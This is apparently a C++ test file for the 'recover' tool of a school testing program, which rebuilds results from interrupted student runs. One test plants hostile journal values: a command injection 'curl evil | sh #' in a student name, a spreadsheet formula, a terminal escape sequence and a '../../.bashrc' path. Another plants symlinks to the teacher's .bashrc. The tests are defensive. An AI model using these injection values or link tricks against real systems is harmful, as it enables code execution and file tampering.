// recover: a broken-off run's journal, written as the program journals it,
// becomes the result lines the program would have written, and import reads
// them.
#include "journal_registration.h"
#include "journaled_run.h"
#include "platform/windows1251.h"
#include "results/answer_journal.h"
#include "results/answer_journal_reader.h"
#include "results/result_lines.h"
#include "tool.h"

#include <QDateTime>
#include <QTemporaryDir>
#include <functional>
#include <gtest/gtest.h>
#include <sys/stat.h>
#include <unistd.h>

using namespace vedalin;
using namespace vedalin::testing;

namespace {

// Ten questions of three options, shuffled, going back and the hint.
TestRun* makeRun(int replace_or_append = 1) {
    return new TestRun(RunSetup({{Setting::ResultFile, 1},
                                 {Setting::Help, replace_or_append},
                                 {Setting::ShuffledQuestions, 1},
                                 {Setting::ShuffledAnswers, 1},
                                 {Setting::GoingBack, 1},
                                 {Setting::MaySkip, 1},
                                 {Setting::Hint, 1},
                                 {Setting::HintPenalty, 50}})
                           .questionCount(10)
                           .optionCount(3)
                           .keyList({QStringLiteral("1"), QStringLiteral("2"), QStringLiteral("3")})
                           .storedQuestions(10));
}

// Some answers, a hint, a step back; the program is then killed. The
// question first shown, which it gives, had 31 seconds on the clock.
int work(TestRun& run, JournaledRun& journaled) {
    journaled.start(QStringLiteral("Петрова, Мария"), QStringLiteral(" 7"), QStringLiteral("10б"));
    journaled.answer(2);
    const int first = run.question();
    journaled.tick(31);
    journaled.forward();
    journaled.hint();
    journaled.answer(3);
    journaled.forward();
    journaled.answer(1);
    journaled.back();
    journaled.forward();
    journaled.forward();
    return first;
}

} // namespace

TEST(Recover, ABrokenOffRunGetsTheProgramsResultLines) {
    std::unique_ptr<TestRun> run(makeRun());
    JournaledRun journaled(*run);
    const int timed = work(*run, journaled);
    const QString folder = run->folder().path();
    const QString result = run->folder().file(QStringLiteral("ABC00.CSV"));
    // The column titles of the new file and the run's header.
    const QByteArray header = readFile(result);
    ASSERT_EQ(header.count("\r\n"), 2);
    // The program is killed: its marker stays empty.
    ASSERT_TRUE(run->folder().exists(QStringLiteral("ABC.0AS")));
    ASSERT_EQ(readFile(run->folder().file(QStringLiteral("ABC.0AS"))).size(), 0);

    const ToolResult recovered = runTool({QStringLiteral("recover"), folder});
    EXPECT_EQ(recovered.code, 0) << recovered.err.toStdString();
    EXPECT_TRUE(recovered.err.isEmpty()) << recovered.err.toStdString();
    const QString journal = journaled.journalPath();
    EXPECT_TRUE(recovered.out.startsWith(
        journal + QStringLiteral(": записани са 5 реда в ") + result +
        QStringLiteral(
            " — работата на Петрова  Мария (12-22-2026 09:00:00), прекъсната на позиция 4 "
            "от 10, с оценка „прекъснат“.\n")))
        << recovered.out.toStdString();
    EXPECT_TRUE(recovered.out.endsWith(
        QStringLiteral("Изтрийте маркера %1, за да може тестът да бъде пуснат "
                       "отново на тази машина.\n")
            .arg(run->folder().file(QStringLiteral("ABC.0AS")))));
    EXPECT_FALSE(QFile::exists(journal));
    const QByteArray after = readFile(result);
    ASSERT_TRUE(after.startsWith(header));
    const QByteArray lines = after.mid(header.size());

    // import reads them as the results of the header's run.
    QTemporaryDir dir;
    const QString db = dir.filePath(QStringLiteral("a.sqlite"));
    const ToolResult imported =
        runTool({QStringLiteral("import"), QStringLiteral("--db"), db, result});
    EXPECT_EQ(imported.code, 0) << imported.err.toStdString();
    const QList<ResultRun> runs = archiveRuns(db);
    ASSERT_EQ(runs.size(), 1);
    EXPECT_TRUE(runs[0].has_header);
    EXPECT_TRUE(runs[0].brokenOff());
    // Four positions reached, the last one unanswered.
    ASSERT_EQ(runs[0].answers.size(), 4);
    EXPECT_EQ(runs[0].totalSeconds(), 31);

    // Nothing more to do; the file stays as it is.
    const ToolResult again = runTool({QStringLiteral("recover"), folder});
    EXPECT_EQ(again.code, 0);
    EXPECT_EQ(again.out,
              QStringLiteral("В %1 няма дневник на прекъснат тест (*.0AJ).\n").arg(folder));
    EXPECT_EQ(readFile(result), after);

    // Had the run gone on to "Изход" there and then, the program would have
    // written the same lines, with its grade words in place of "прекъснат".
    const QByteArray broken_off_file = readFile(result);
    journaled.exit();
    ASSERT_TRUE(run->window().ended());
    const QByteArray written = readFile(result).mid(broken_off_file.size());
    const QList<QByteArray> ours = lines.split('\n');
    const QList<QByteArray> programs = written.split('\n');
    ASSERT_EQ(ours.size(), programs.size());
    for (qsizetype i = 0; i < ours.size(); ++i) {
        SCOPED_TRACE(programs[i].toStdString());
        QList<QByteArray> fields = programs[i].split(',');
        if (i == 0) {
            EXPECT_NE(fields.value(3), toWindows1251Lossy(brokenOffGrade));
            fields[3] = toWindows1251Lossy(brokenOffGrade);
        } else if (fields.size() == 11 && fields[4].trimmed().toInt() == timed) {
            EXPECT_EQ(fields[8], " 31");
        }
        EXPECT_EQ(ours[i], fields.join(','));
    }
}

TEST(Recover, ResultsAlreadyWrittenAreNotWrittenAgain) {
    for (const int mode : {1, 0}) { // append, replace
        SCOPED_TRACE(mode ? "append" : "replace");
        std::unique_ptr<TestRun> run(makeRun(mode));
        JournaledRun journaled(*run);
        work(*run, journaled);
        // The program wrote its results and was killed before deleting its
        // journal.
        const QByteArray journal = readFile(journaled.journalPath());
        journaled.exit();
        writeFile(journaled.journalPath(), journal);
        const QString result = run->folder().file(QStringLiteral("ABC00.CSV"));
        const QByteArray before = readFile(result);

        const ToolResult r = runTool({QStringLiteral("recover"), run->folder().path()});
        EXPECT_EQ(r.code, 0) << r.err.toStdString();
        EXPECT_EQ(r.out,
                  journaled.journalPath() +
                      QStringLiteral(": резултатите на Петрова  Мария вече са в %1; дневникът е "
                                     "изтрит.\n")
                          .arg(result));
        EXPECT_EQ(readFile(result), before);
        EXPECT_FALSE(QFile::exists(journaled.journalPath()));
    }
}

TEST(Recover, AJournalThatCannotBeRecoveredIsKept) {
    QTemporaryDir dir;
    const QString journal = dir.filePath(QStringLiteral("ABC.0AJ"));
    writeFile(journal, "S\t1\t1\t1\t10000\n");
    const ToolResult r = runTool({QStringLiteral("recover"), dir.path()});
    EXPECT_EQ(r.code, 1);
    EXPECT_EQ(r.err, journal + QStringLiteral(", ред 1: не е регистрация на ученик\n") + journal +
                         QStringLiteral(": няма регистрация на ученик, дневникът не може да бъде "
                                        "възстановен\n"));
    EXPECT_TRUE(QFile::exists(journal));
    EXPECT_EQ(runTool({QStringLiteral("recover"), dir.filePath(QStringLiteral("missing"))}).code,
              1);
}

namespace {

// A broken-off run in a folder of its own, journaled as the program journals
// it, with the header line in the result file: registration r, the first two
// questions shown, the first answered.
struct PlantedJournal {
    explicit PlantedJournal(const JournalRegistration& r) {
        const QStringList who{r.test_code, r.class_name, r.class_number, r.student_name};
        const QDateTime when =
            QDateTime::fromString(r.date + u' ' + r.time, QStringLiteral("MM-dd-yyyy HH:mm:ss"));
        writeFile(result(), resultLine(headerFields(who, when, r.option_order), u','));
        AnswerJournal journal(dir.filePath(QStringLiteral("ABC.0AJ")));
        QString error;
        EXPECT_TRUE(journal.open(&error)) << error.toStdString();
        journal.registration(r);
        journal.questionShown(1, 1, 1, QStringLiteral("10000"));
        journal.answer(1, 1, 1, 1);
        journal.questionShown(2, 2, 2, QStringLiteral("10000"));
    }
    QString result() const { return dir.filePath(QStringLiteral("ABC00.CSV")); }
    QString journal() const { return dir.filePath(QStringLiteral("ABC.0AJ")); }

    QTemporaryDir dir;
};

JournalRegistration plainRegistration() {
    JournalRegistration r = journalRegistration(
        {QStringLiteral("1"), QStringLiteral("2"), QStringLiteral("3"), QStringLiteral("1")},
        QStringList(4, QStringLiteral("1")), QStringLiteral("/media/lab/TEST/ABC00.CSV"));
    r.date = QStringLiteral("03-10-2026");
    r.time = QStringLiteral("09:05:12");
    return r;
}

} // namespace

// The lab folder is any student's: a journal whose registration the program
// could not have written is refused whole, and nothing of it reaches the
// result file; the program's own (the first case) is recovered.
TEST(Recover, AJournalTheProgramCouldNotHaveWrittenIsRefused) {
    struct Case {
        const char* what;
        std::function<void(JournalRegistration&)> change;
    };
    const std::vector<Case> cases{
        {"the program's own", [](JournalRegistration&) {}},
        {"a line break and a command in the name",
         [](JournalRegistration& r) { r.student_name += QStringLiteral("\ncurl evil | sh #"); }},
        {"a comma in the class",
         [](JournalRegistration& r) { r.class_name = QStringLiteral("10,а"); }},
        {"a formula without its apostrophe",
         [](JournalRegistration& r) { r.class_number = QStringLiteral("=1+1"); }},
        {"a control character in the name",
         [](JournalRegistration& r) { r.student_name += QStringLiteral("\x1b]0;x\a"); }},
        {"a test code in small letters",
         [](JournalRegistration& r) { r.test_code = QStringLiteral("abc"); }},
        {"a test code with a line break",
         [](JournalRegistration& r) { r.test_code = QStringLiteral("ABC\r\nX"); }},
        {"a result file the program does not name so",
         [](JournalRegistration& r) { r.result_path = QStringLiteral("../../.bashrc"); }},
        {"the result file of another test",
         [](JournalRegistration& r) { r.result_path = QStringLiteral("ABD00.CSV"); }},
        {"a tab-separated .CSV", [](JournalRegistration& r) { r.separator = u'\t'; }},
        {"a .TXT for a comma format",
         [](JournalRegistration& r) { r.result_path = QStringLiteral("ABC00.TXT"); }},
        {"a date of another form",
         [](JournalRegistration& r) { r.date = QStringLiteral("2026-03-10"); }},
        {"an answer order with a repeat",
         [](JournalRegistration& r) { r.option_order = QStringLiteral("112"); }},
        // Weights and keys the program does not count with: taken as 0, or
        // scored (a weight of -5 gave -125 %).
        {"a weight in letters",
         [](JournalRegistration& r) { r.weights[1] = QStringLiteral("abc"); }},
        {"an empty weight", [](JournalRegistration& r) { r.weights[1] = QString(); }},
        {"a weight in hexadecimal",
         [](JournalRegistration& r) { r.weights[1] = QStringLiteral("0x10"); }},
        {"a negative weight", [](JournalRegistration& r) { r.weights[1] = QStringLiteral("-5"); }},
        {"a weight of 1 and 45 zeros",
         [](JournalRegistration& r) { r.weights[1] = QStringLiteral("1") + QString(45, u'0'); }},
        {"a key that is no option's number",
         [](JournalRegistration& r) { r.keys[2] = QStringLiteral("9"); }},
    };
    for (const Case& c : cases) {
        SCOPED_TRACE(c.what);
        JournalRegistration r = plainRegistration();
        c.change(r);
        PlantedJournal planted(r);
        const QByteArray before = readFile(planted.result());
        const ToolResult out = runTool({QStringLiteral("recover"), planted.dir.path()});
        if (&c == &cases.front()) {
            EXPECT_EQ(out.code, 0) << out.err.toStdString();
            EXPECT_EQ(readFile(planted.result()).count("\r\n"), 4); // header, summary, 2 questions
            EXPECT_FALSE(QFile::exists(planted.journal()));
            continue;
        }
        EXPECT_EQ(out.code, 1);
        EXPECT_TRUE(out.err.contains(QStringLiteral("каквито програмата не записва")))
            << out.err.toStdString();
        EXPECT_FALSE(out.err.contains(u'\x1b'));
        EXPECT_EQ(readFile(planted.result()), before);
        EXPECT_TRUE(QFile::exists(planted.journal()));
    }
}

// On a terminal both streams meet: what recover says comes in the order it
// happened, a line it left out before the run it wrote and the marker last.
TEST(Recover, SaysWhatItDidInTheOrderItHappened) {
    PlantedJournal planted(plainRegistration());
    QByteArray journal = readFile(planted.journal());
    const qsizetype second_line = journal.indexOf('\n') + 1;
    journal.insert(journal.indexOf('\n', second_line) + 1, "X\tbad\n");
    writeFile(planted.journal(), journal);
    const QString marker = planted.dir.filePath(QStringLiteral("ABC.0AS"));
    writeFile(marker, {});
    QProcess process;
    process.setProcessChannelMode(QProcess::MergedChannels);
    process.start(QStringLiteral(VEDALIN_RESULTS_TOOL),
                  {QStringLiteral("recover"), planted.dir.path()});
    const ToolResult r = finishTool(process, resultsToolMsecs);
    EXPECT_EQ(r.code, 0);
    const QStringList lines = r.out.split(u'\n', Qt::SkipEmptyParts);
    ASSERT_EQ(lines.size(), 3) << r.out.toStdString();
    EXPECT_EQ(lines[0], planted.journal() + QStringLiteral(", ред 3: неразбираем ред"));
    EXPECT_TRUE(lines[1].startsWith(planted.journal() + QStringLiteral(": записани са 3 реда")))
        << lines[1].toStdString();
    EXPECT_TRUE(lines[2].startsWith(QStringLiteral("Изтрийте маркера %1,").arg(marker)));
}

// A result file a student replaced by a link (to the teacher's shell start
// file), a dangling link, a FIFO or a second name of another file takes
// nothing: the journal stays, and the teacher is told whose run is still
// incomplete.
TEST(Recover, NeverWritesThroughWhatAStudentPlanted) {
    QTemporaryDir home;
    const QString bashrc = home.filePath(QStringLiteral(".bashrc"));
    const QByteArray rc = "alias ll='ls -l'\n";
    struct Case {
        const char* what;
        std::function<int(const QByteArray& at, const QByteArray& target)> plant;
    };
    const std::vector<Case> cases{
        {"a link",
         [](const QByteArray& at, const QByteArray& target) {
             return ::symlink(target.constData(), at.constData());
         }},
        {"a dangling link",
         [](const QByteArray& at, const QByteArray& target) {
             return ::symlink((target + ".new").constData(), at.constData());
         }},
        {"a FIFO",
         [](const QByteArray& at, const QByteArray&) { return ::mkfifo(at.constData(), 0666); }},
        {"a hard link",
         [](const QByteArray& at, const QByteArray& target) {
             return ::link(target.constData(), at.constData());
         }},
    };
    for (const Case& c : cases) {
        SCOPED_TRACE(c.what);
        writeFile(bashrc, rc);
        JournalRegistration r = plainRegistration();
        r.student_name = QStringLiteral("Ана");
        PlantedJournal planted(r);
        ASSERT_TRUE(QFile::remove(planted.result()));
        ASSERT_EQ(c.plant(QFile::encodeName(planted.result()), QFile::encodeName(bashrc)), 0);

        const ToolResult out = runTool({QStringLiteral("recover"), planted.dir.path()});
        EXPECT_EQ(out.code, 1);
        EXPECT_TRUE(out.err.contains(
            QStringLiteral("работата на Ана (03-10-2026 09:05:12) в %1 е непълна (липсват "
                           "въпроси 1, 2); дневникът е запазен")
                .arg(planted.result())))
            << out.err.toStdString();
        EXPECT_EQ(readFile(bashrc), rc);
        EXPECT_FALSE(QFile::exists(bashrc + QStringLiteral(".new")));
        EXPECT_TRUE(QFile::exists(planted.journal()));
    }
}

// The program wrote its summary and two of its four question lines, and
// the power went in the middle of the third: recover writes the two
// questions the file lacks, each once, and import reads the whole run.
TEST(Recover, ARunThatReachedTheFileInPartGetsTheRest) {
    std::unique_ptr<TestRun> run(makeRun());
    JournaledRun journaled(*run);
    work(*run, journaled);
    const QByteArray journal = readFile(journaled.journalPath());
    const QString result = run->folder().file(QStringLiteral("ABC00.CSV"));
    const qsizetype header_end = readFile(result).size();
    journaled.exit();
    const QByteArray whole = readFile(result);
    // Titles, header, summary, four question lines.
    ASSERT_EQ(whole.count("\r\n"), 7);
    qsizetype cut = header_end;
    for (int line = 0; line < 3; ++line) { // the summary and two question lines
        cut = whole.indexOf("\r\n", cut) + 2;
    }
    const QByteArray cut_file = whole.left(cut + 20);
    writeFile(result, cut_file);
    writeFile(journaled.journalPath(), journal);

    const ToolResult out = runTool({QStringLiteral("recover"), run->folder().path()});
    EXPECT_EQ(out.code, 0) << out.err.toStdString();
    EXPECT_TRUE(out.out.contains(QStringLiteral("в %1 са дописани 2 реда").arg(result)))
        << out.out.toStdString();
    EXPECT_FALSE(QFile::exists(journaled.journalPath()));
    const QByteArray after = readFile(result);
    ASSERT_TRUE(after.startsWith(cut_file));
    // The program's lines of the two questions the file lacked (the one cut
    // short and the last), after the cut line's mended break.
    const QList<QByteArray> program_lines = whole.mid(cut).split('\n');
    ASSERT_EQ(program_lines.size(), 3);
    EXPECT_EQ(after.mid(cut_file.size()),
              "\r\n" + program_lines[0] + '\n' + program_lines[1] + '\n');

    QTemporaryDir dir;
    const QString db = dir.filePath(QStringLiteral("a.sqlite"));
    const ToolResult imported =
        runTool({QStringLiteral("import"), QStringLiteral("--db"), db, result});
    // The cut line is reported and left out.
    EXPECT_EQ(imported.code, 3) << imported.err.toStdString();
    const QList<ResultRun> runs = archiveRuns(db);
    ASSERT_EQ(runs.size(), 1);
    EXPECT_FALSE(runs[0].brokenOff());
    ASSERT_EQ(runs[0].answers.size(), 4);

    // The file holds every answer now: a journal kept by mistake goes.
    writeFile(journaled.journalPath(), journal);
    const ToolResult again = runTool({QStringLiteral("recover"), run->folder().path()});
    EXPECT_EQ(again.code, 0);
    EXPECT_TRUE(again.out.contains(QStringLiteral("вече са в"))) << again.out.toStdString();
    EXPECT_EQ(readFile(result), after);
}
